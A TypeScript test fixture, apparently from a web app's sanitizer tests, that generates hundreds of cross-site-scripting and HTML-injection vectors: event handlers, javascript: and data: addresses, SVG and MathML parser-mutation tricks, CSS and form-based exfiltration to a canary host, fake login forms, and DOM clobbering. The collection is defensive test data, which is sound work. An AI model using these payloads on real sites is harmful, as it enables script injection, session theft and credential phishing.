// Hostile markup for every place the app shows backend texts. Each vector, if it ever got
// through, would call the canary function `__canary()` or reach the canary address: the
// journeys that feed these in fail on either. The vectors are our own, grouped by the trick
// they try; each base vector is also tried inside a few surrounding contexts, since what a
// parser does with markup depends on what comes before it.

/** The canary address: any request to it (or to any other origin) is a failure. */
export const CANARY_HOST = 'canary.invalid';
/**
 * The scheme is spelled out because the host alone would be read as a relative path; vectors that
 * test addresses without this scheme build on CANARY_HOST instead. The invalid top-level name is
 * reserved and does not resolve, so what shows a leak is the attempt at a request, not an answer
 * to it.
 */
export const CANARY_URL = `http://${CANARY_HOST}/c`;
/** The canary call; a page that runs it counts a hit. */
export const CANARY_CALL = '__canary()';

/**
 * One case to feed in. The id is more than a label: BASE_VECTORS looks for the at sign in it and
 * FAST_VECTORS reads the number out of it, so its form has to stay in step with both filters and
 * with build().
 */
export interface Vector {
  /** Family and number, e.g. "svg-7"; a context suffix for wrapped variants ("svg-7@p"). */
  id: string;
  /**
   * The key of the list in `families` that the base vector came from, the same for the bare and
   * the wrapped variant. It may hold hyphens itself, as javascript-address does, so an id cannot
   * be cut at its first hyphen to get the family back.
   */
  family: string;
  /**
   * The exact string to feed in, with the surrounding context already applied for wrapped
   * variants. Some are left unclosed or malformed on purpose, so trimming, closing or reformatting
   * one turns it into a different case.
   */
  markup: string;
}

/**
 * The call holds no quotes, spaces or angle brackets, so it can stand bare in an unquoted
 * attribute as well as inside either kind of quote. A value with any of these would end attributes
 * early and change what the vectors try. Vectors that run inside a frame put parent or top before
 * it, since a framed document has a window of its own.
 */
const J = CANARY_CALL;
/**
 * This is spliced into unquoted attributes, CSS url() and quoted script strings, and some vectors
 * add an ending such as /s.css, .htc or #x straight after it. It therefore has to stay free of
 * quotes, spaces and parentheses, and must not end in a query or fragment.
 */
const U = CANARY_URL;
/** The canary call in the forms a javascript: address can be disguised in. */
const JS_SCHEMES = [
  `javascript:${J}`,
  `JaVaScRiPt:${J}`,
  ` javascript:${J}`,
  `\tjavascript:${J}`,
  `java\tscript:${J}`,
  `java\nscript:${J}`,
  `java&#x09;script:${J}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${J}`,
  `&#x6A;avascript&colon;${J}`,
  `javascript&#58;${J}`,
  `&#0000106avascript:${J}`,
  `\u0001javascript:${J}`,
  `javascript://%0a${J}`,
  `vbscript:${J}`,
];

/**
 * Each name is combined with each entry of HANDLER_HOSTS, so 12 names on 8 elements give 96
 * vectors, and one more name adds eight. Some events come by themselves, such as onerror on a
 * picture that fails to load; others, such as onclick, need a user action, so a quiet canary says
 * little about those until the element is touched.
 */
const HANDLERS = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'onpointerenter',
  'onanimationstart',
  'ontoggle',
  'onbegin',
  'onscroll',
  'onfocusin',
  'onpointerdown',
];

/**
 * Each function takes an attribute name and returns one element carrying it, with double quotes,
 * single quotes or none around the call, since parsers read the three forms differently. The extra
 * attributes help events to happen: tabindex and autofocus let the div take focus, and open makes
 * the details element toggle as it appears. The div's animation only names keyframes called spin,
 * so onanimationstart needs a page that defines them.
 */
const HANDLER_HOSTS = [
  (h: string) => `<img src=x ${h}="${J}">`,
  (h: string) => `<div ${h}="${J}" tabindex=0 autofocus style="animation:spin 1s">tap</div>`,
  (h: string) => `<p ${h}=${J}>para</p>`,
  (h: string) => `<a href="#x" ${h}='${J}'>link</a>`,
  (h: string) => `<details open ${h}="${J}"><summary>s</summary>d</details>`,
  (h: string) => `<video src=x ${h}="${J}"></video>`,
  (h: string) => `<body ${h}="${J}">body</body>`,
  (h: string) => `<svg ${h}="${J}"><rect width=10 height=10 /></svg>`,
];

/**
 * A vector's place in its list sets its number, its context and whether FAST_VECTORS takes it.
 * Adding at the end of a list keeps the ids before it, while inserting higher up renumbers the
 * rest. Generated entries come first: handlers-1 to handlers-96 run through all elements for
 * onerror, then for onload and so on, and the handwritten ones start at handlers-97. The first
 * three of a list are always in the fast cut, so they should be telling ones.
 */
const families: Record<string, string[]> = {
  handlers: [
    ...HANDLERS.flatMap((h) => HANDLER_HOSTS.map((host) => host(h))),
    `<img src=x onerror=${J}>`,
    `<img src=x OnErRoR=${J}>`,
    `<img src=x onerror\n=${J}>`,
    `<img src=x/onerror=${J}>`,
    `<img src=x onerror="&#95;&#95;canary()">`,
    `<img """><script>${J}</script>">`,
    `<img src="x" alt="\`" onerror="${J}">`,
    `<input autofocus onfocus=${J}>`,
    `<select autofocus onfocus=${J}><option>a</option></select>`,
    `<textarea autofocus onfocus=${J}>t</textarea>`,
    `<marquee onstart=${J}>m</marquee>`,
    `<audio src=x onerror=${J}></audio>`,
    `<video><source onerror="${J}"></video>`,
    `<object data=x onerror=${J}></object>`,
    `<img src=x onerror="window['__can'+'ary']()">`,
    `<img src=x onerror="eval(atob('X19jYW5hcnkoKQ=='))">`,
    `<img src=x onerror="setTimeout('${J}')">`,
    `<img src=x onerror="top.__canary()">`,
    `<div style="position:fixed;inset:0" onmouseover="${J}">cover</div>`,
    `<table background="x" onerror=${J}><tr><td>t</td></tr></table>`,
  ],
  'javascript-address': [
    ...JS_SCHEMES.map((s) => `<a href="${s}">link</a>`),
    ...JS_SCHEMES.slice(0, 6).map((s) => `<img src="${s}">`),
    `<a href=javascript:${J}>bare</a>`,
    `<a href="javascript:void(0)" onclick="${J}">void</a>`,
    `<area href="javascript:${J}">`,
    `<map name=m><area shape=rect coords=0,0,99,99 href="javascript:${J}"></map><img usemap=#m src=x>`,
    `<iframe src="javascript:${J}"></iframe>`,
    `<object data="javascript:${J}"></object>`,
    `<embed src="javascript:${J}">`,
    `<form action="javascript:${J}"><button>go</button></form>`,
    `<button formaction="javascript:${J}">go</button>`,
    `<video poster="javascript:${J}"></video>`,
    `<link rel=stylesheet href="javascript:${J}">`,
    `<a href="&#x20;javascript:${J}">sp</a>`,
    `<a href="javas&#99;ript:${J}">ent</a>`,
    `<a href="javascript&NewLine;:${J}">nl</a>`,
    `<a href="jav&#x0A;ascript:${J}">nl2</a>`,
    `<a xlink:href="javascript:${J}">x</a>`,
    `<a href="javascript:fetch('${U}')">fetch</a>`,
    `<a href="javascript:location='${U}'">loc</a>`,
  ],
  'data-address': [
    `<a href="data:text/html,<script>parent.${J}</script>">d</a>`,
    `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19jYW5hcnkoKTwvc2NyaXB0Pg==">b64</a>`,
    `<iframe src="data:text/html,<script>parent.${J}</script>"></iframe>`,
    `<object data="data:text/html,<script>parent.${J}</script>"></object>`,
    `<embed src="data:text/html,<script>parent.${J}</script>">`,
    `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='parent.${J}'/>">`,
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='top.${J}'/>">`,
    `<a href="DATA:text/html,<script>${J}</script>">up</a>`,
    `<a href=" data:text/html,<script>${J}</script>">sp</a>`,
    `<form action="data:text/html,<script>${J}</script>"><button>go</button></form>`,
    `<iframe src="data:text/html;charset=utf-8,%3Cscript%3Eparent.${J}%3C/script%3E"></iframe>`,
    `<script src="data:text/javascript,${J}"></script>`,
    `<link rel=stylesheet href="data:text/css,*{background:url(${U})}">`,
    `<a href="data:application/xhtml+xml,<html xmlns='http://www.w3.org/1999/xhtml'><script>${J}</script></html>">x</a>`,
    `<video src="data:video/mp4,x" onerror="${J}"></video>`,
  ],
  svg: [
    `<svg onload=${J}>`,
    `<svg><script>${J}</script></svg>`,
    `<svg><script href="data:,${J}"></script></svg>`,
    `<svg><script xlink:href="${U}"></script></svg>`,
    `<svg><animate onbegin=${J} attributeName=x dur=1s>`,
    `<svg><set attributeName=onmouseover to=${J} /></svg>`,
    `<svg><a><animate attributeName=href values=javascript:${J} /><text x=20 y=20>tap</text></a></svg>`,
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${J}'/></svg>#x"/></svg>`,
    `<svg><foreignObject><img src=x onerror=${J}></foreignObject></svg>`,
    `<svg><image href="${U}" /></svg>`,
    `<svg><style>@import '${U}';</style></svg>`,
    `<svg><desc><img src=x onerror=${J}></desc></svg>`,
    `<svg><title><img src=x onerror=${J}></title></svg>`,
    `<svg><feImage href="${U}"/></svg>`,
    `<svg xmlns="http://www.w3.org/2000/svg"><handler type="text/javascript" ev:event="load">${J}</handler></svg>`,
    `<svg><a xlink:href="javascript:${J}"><circle r=40 /></a></svg>`,
    `<svg><iframe src="javascript:${J}"></iframe></svg>`,
    `<svg><discard onbegin=${J} /></svg>`,
    `<svg></p><style><a id="</style><img src=1 onerror=${J}>">`,
    `<svg><p><style><img src=x onerror=${J}></style></p></svg>`,
  ],
  mathml: [
    `<math><mtext><table><mglyph><style><img src=x onerror=${J}></style></mglyph></table></mtext></math>`,
    `<math><mi xlink:href="javascript:${J}">x</mi></math>`,
    `<math href="javascript:${J}"><mi>x</mi></math>`,
    `<math><maction actiontype="statusline" xlink:href="javascript:${J}">x</maction></math>`,
    `<math><mtext><img src=x onerror=${J}></mtext></math>`,
    `<math><annotation-xml encoding="text/html"><img src=x onerror=${J}></annotation-xml></math>`,
    `<math><mi><svg><img src=x onerror=${J}></svg></mi></math>`,
    `<math><style><img src=x onerror=${J}></style></math>`,
    `<math><mtext><h1><a><mglyph><style><!--</style><img src onerror=${J}>--></style></mglyph></a></h1></mtext></math>`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${J}>`,
  ],
  srcdoc: [
    `<iframe srcdoc="<script>parent.${J}</script>"></iframe>`,
    `<iframe srcdoc="&lt;img src=x onerror=parent.${J}&gt;"></iframe>`,
    `<iframe srcdoc="&#60;script&#62;parent.${J}&#60;/script&#62;"></iframe>`,
    `<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>top.${J}</script>"></iframe>`,
    `<frameset><frame src="javascript:${J}"></frameset>`,
    `<iframe srcdoc="<meta http-equiv=refresh content='0;url=${U}'>"></iframe>`,
  ],
  base: [
    `<base href="http://${CANARY_HOST}/"><a href="p">rel</a>`,
    `<base href="//${CANARY_HOST}/"><img src="x.png">`,
    `<base href="javascript:${J}//"><a href="/">root</a>`,
    `<base target="_top" href="${U}/"><a href="x">top</a>`,
    `<BASE HREF="http://${CANARY_HOST}/">text`,
  ],
  meta: [
    `<meta http-equiv="refresh" content="0;url=${U}">`,
    `<meta http-equiv="refresh" content="0;url=javascript:${J}">`,
    `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${J}</script>">`,
    `<meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'">`,
    `<meta http-equiv="set-cookie" content="sid=stolen">`,
    `<meta name="referrer" content="unsafe-url"><a href="${U}">r</a>`,
    `<meta charset="UTF-7">+ADw-script+AD4-${J}+ADw-/script+AD4-`,
  ],
  form: [
    `<form action="${U}" method="post"><input name="EmailId"><input type="password" name="Password"><button>Login</button></form>`,
    `<form id="f" action="${U}"></form><button form="f">hijack</button>`,
    `<button formaction="${U}" form="x">Send</button>`,
    `<input type="image" src="${U}">`,
    `<form action="${U}"><input type="submit" value="Okay"></form>`,
    `<form><input name="action" value="${U}"></form>`,
    `<isindex action="${U}" type="image">`,
    `<form action="${U}" target="_top"><textarea name="Comments">c</textarea><input type="submit"></form>`,
    `<label for="password">steal<input id="password" name="password" autocomplete="current-password"></label>`,
    `<keygen autofocus onfocus=${J}>`,
  ],
  css: [
    `<div style="background:url(javascript:${J})">bg</div>`,
    `<div style="width:expression(${J})">ie</div>`,
    `<div style="background-image:url(${U})">web bug</div>`,
    `<div style="background:url('${U}')">quoted</div>`,
    `<div style="background:u\\rl(${U})">escaped</div>`,
    `<div style="list-style:url(${U})"><li>li</li></div>`,
    `<div style="cursor:url(${U}),auto">cursor</div>`,
    `<div style="behavior:url(${U}.htc)">behavior</div>`,
    `<div style="-moz-binding:url(${U}#x)">binding</div>`,
    `<div style="background:image-set(url(${U}) 1x)">set</div>`,
    `<style>@import '${U}';</style>`,
    `<style>*{background:url(${U})}</style>`,
    `<style>body{display:none}</style>`,
    `<link rel="stylesheet" href="${U}/s.css">`,
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">overlay</div>`,
    `<p style="font-family:'x';src:url(${U})">font</p>`,
    `<div style="mask:url(${U})">mask</div>`,
    `<div style="content:url(${U})">content</div>`,
  ],
  mutation: [
    `<noscript><p title="</noscript><img src=x onerror=${J}>"></noscript>`,
    `<title><img src=x onerror=${J}></title>`,
    `<textarea><img src=x onerror=${J}></textarea>`,
    `<xmp><img src=x onerror=${J}></xmp>`,
    `<noembed><img src=x onerror=${J}></noembed>`,
    `<noframes><img src=x onerror=${J}></noframes>`,
    `<iframe><img src=x onerror=${J}></iframe>`,
    `<template><img src=x onerror=${J}></template>`,
    `<template><script>${J}</script></template>`,
    `<plaintext><img src=x onerror=${J}>`,
    `<p id="</p><img src=x onerror=${J}>">q</p>`,
    `<a title="&lt;img src=x onerror=${J}&gt;">t</a>`,
    `<img alt="<x" title="/><img src=x onerror=${J}>">`,
    `<!--><img src=x onerror=${J}>-->`,
    `<!-- --!><img src=x onerror=${J}> -->`,
    `<![CDATA[><img src=x onerror=${J}>]]>`,
    `<?xml version="1.0"?><img src=x onerror=${J}>`,
    `<table><tr><td><style></td></tr></table><img src=x onerror=${J}></style>`,
    `<select><template><style><!--</style><a rel="--></template></select><img src onerror=${J}>">`,
    `<div><svg><style><img src=x onerror=${J}></style></svg></div>`,
    `<scr<script>ipt>${J}</scr</script>ipt>`,
    `<<script>script>${J}<</script>/script>`,
    `<script>${J}</script>`,
    `<SCRIPT SRC=${U}></SCRIPT>`,
    `<script type="module">${J}</script>`,
    `<script/x>${J}</script>`,
    `<img src=x onerror=${J}//`,
    `<img src=x onerror=${J}`,
    `<svg><![CDATA[</svg><img src=x onerror=${J}>]]>`,
    `<style><style/><img src=x onerror=${J}>`,
  ],
  clobbering: [
    `<a id="__canary" href="${U}">c</a>`,
    `<img name="__canary" src="x">`,
    `<form name="getElementById"></form>`,
    `<img name="getElementById" src="x">`,
    `<img name="querySelector">`,
    `<a id="location" href="${U}">l</a>`,
    `<img id="alert">`,
    `<form id="body"><input name="innerHTML"></form>`,
    `<a id="defaultView"></a><a id="defaultView" name="location" href="${U}">dv</a>`,
    `<img name="cookie">`,
    `<img name="forms">`,
    `<div id="t">clobbered title</div>`,
    `<h2 id="t">clobbered title</h2>`,
    `<div id="lang-en">lang</div>`,
    `<input name="email" value="attacker"><input name="password" value="x">`,
    `<img id="launch-screen">`,
    `<a id="app" href="${U}">app</a><my-app>fake</my-app>`,
    `<app-alert></app-alert><app-loading></app-loading>`,
    `<dialog open id="dlg">fake dialog <button>Okay</button></dialog>`,
    `<button type="button">Back to services</button><button>Login</button>`,
    `<a id="CONFIG"></a><a id="CONFIG" name="ALLOWED_TAGS" href="script">c</a>`,
    `<form name="attributes"><input name="length"></form>`,
    `<img name="nodeName"><img name="nodeType">`,
  ],
  other: [
    `<object data="${U}/x.swf" type="application/x-shockwave-flash"></object>`,
    `<embed src="${U}/x.swf">`,
    `<applet code="x.class" codebase="${U}"></applet>`,
    `<portal src="${U}"></portal>`,
    `<iframe src="${U}"></iframe>`,
    `<link rel="prefetch" href="${U}">`,
    `<link rel="import" href="${U}">`,
    `<img src="${U}">`,
    `<img srcset="${U} 1x">`,
    `<picture><source srcset="${U}"><img src="x"></picture>`,
    `<video poster="${U}"></video>`,
    `<video><source src="${U}"></video>`,
    `<audio src="${U}"></audio>`,
    `<video><track src="${U}" default></video>`,
    `<a ping="${U}" href="#p">ping</a>`,
    `<img src="x" lowsrc="${U}">`,
    `<input type="hidden" value="${U}"><img dynsrc="${U}">`,
    `<table background="${U}"><tr><td>t</td></tr></table>`,
    `<body background="${U}">b</body>`,
    `<a href="${U}" target="_top">top</a>`,
    `<a href="${U}" target="_self">self</a>`,
    `<a href="${U}" download>dl</a>`,
    `<a href="//${CANARY_HOST}/">proto-relative</a>`,
    `<img src="//${CANARY_HOST}/x.png">`,
    `<img src="http:${CANARY_HOST}/x.png">`,
    `<img src="\\\\${CANARY_HOST}\\x.png">`,
    `<a href="intent://x#Intent;scheme=http;end">intent</a>`,
  ],
};

/** Where a base vector is also placed, to vary what the parser has seen before it. */
const CONTEXTS: Record<string, (m: string) => string> = {
  // Text on both sides matters for markup that is cut short. Bare, mutation-28 never closes its
  // img tag, so a parser reaches the end of input and makes no element; in here the closing
  // bracket of the paragraph's end tag completes the img, with the word after it read as an
  // attribute.
  p: (m) => `<p>Before ${m} after</p>`,
  // The vector goes into the second item, so the parser has already opened and closed a sibling
  // before it. svg-2 is placed here and becomes svg-2@list.
  list: (m) => `<ul><li>one</li><li>${m}</li></ul>`,
  // The vector sits inside a cell because content placed loose in a table is moved out in front of
  // it by an HTML parser. mutation-27 shows the effect of what follows: its unquoted handler has
  // no end of its own, so it takes in the start of the cell's end tag, which the two slashes turn
  // into a script comment.
  table: (m) => `<table><tr><td>${m}</td></tr></table>`,
};

/**
 * Runs once, when the module loads, and has no random part, so the same lists give the same ids in
 * the same order on each run and a failing id can be looked up again.
 */
function build(): Vector[] {
  // The order of this array counts, since FAST_VECTORS picks by position in it: a family's vectors
  // stay together, and each bare vector is followed directly by its wrapped variant.
  const all: Vector[] = [];
  // Object.entries gives string keys in the order they are written, except that keys looking like
  // whole numbers would come first, so family names should not be plain numbers.
  for (const [family, list] of Object.entries(families)) {
    // The index starts again at 0 for each family, so the numbering and the turn of the contexts
    // do too.
    list.forEach((markup, i) => {
      // Numbers count from 1, which the fast cut's test for 3 or less relies on: index 0 of svg
      // becomes svg-1.
      const id = `${family}-${i + 1}`;
      // Pushing the bare form first puts it at an even position and its wrapped variant at the odd
      // one after it. FAST_VECTORS gets both kinds from its steps of fifteen because of this.
      all.push({ id, family, markup });
      // Every third base vector goes round the contexts, so each family meets each of them.
      const ctx = Object.entries(CONTEXTS)[i % 3]!;
      // The pair holds the context's name and its wrapping function. For svg-7 the index is 6, and
      // 6 % 3 is 0, so it is wrapped by p and gets the id svg-7@p. The at sign marks a vector as
      // wrapped, so no family name may contain one. The 3 equals the number of contexts, so a
      // fourth context would be reached only if it grew as well.
      all.push({ id: `${id}@${ctx[0]}`, family, markup: ctx[1](markup) });
    });
  }
  // The list has two entries per base vector. BASE_VECTORS and FAST_VECTORS are filtered from it
  // and hold the same objects, so a change to one vector would show in all three.
  return all;
}

/** Every vector: each base vector bare and in one surrounding context. */
export const VECTORS: readonly Vector[] = build();

/** The base vectors alone, each bare. */
export const BASE_VECTORS: readonly Vector[] = VECTORS.filter((v) => !v.id.includes('@'));

/**
 * A quick cut that still meets every family and every context: the first three base
 * vectors of each family and every fifteenth vector beyond them.
 */
export const FAST_VECTORS: readonly Vector[] = VECTORS.filter((v, i) => {
  // Takes the piece after the last hyphen and drops the context: javascript-address-12@table gives
  // 12@table, then 12. A context name with a hyphen would leave its own tail as the last piece,
  // and the number would become NaN.
  const n = Number(v.id.split('-').at(-1)!.split('@')[0]);
  // Position i counts through the whole of VECTORS, not through one family. Multiples of fifteen
  // are even and odd in turn, so they hit bare and wrapped vectors alternately: 0 is handlers-1,
  // 15 is handlers-8@list. The wrapped picks within a family lie fifteen base vectors apart and so
  // share one context; it is the lengths of the families that bring in the others, as with
  // javascript-address-12@table and data-address-4@p. Changing a list's length can therefore
  // change which contexts the fast cut meets.
  return (n <= 3 && !v.id.includes('@')) || i % 15 === 0;
});

/** Plain-text places must show these literally, with no element made from them. */
export const TEXT_VECTORS: readonly string[] = [
  `<img src=x onerror=${J}>`,
  `<script>${J}</script>`,
  `"><svg onload=${J}>`,
  `'--><b>bold</b>`,
  `{{constructor.constructor('${J}')()}}`,
  `\${${J}}`,
  `javascript:${J}`,
  `&lt;b&gt;entity&lt;/b&gt; &amp; &#60;i&#62;`,
  `\u202Eevil\u202C name`,
  `line one\nline two\ttab`,
  `<a href="${U}">click</a>`,
  `x".concat(${J}).y`,
  `</title><style>*{display:none}</style>`,
  `\u0000nul \u0007bell`,
];
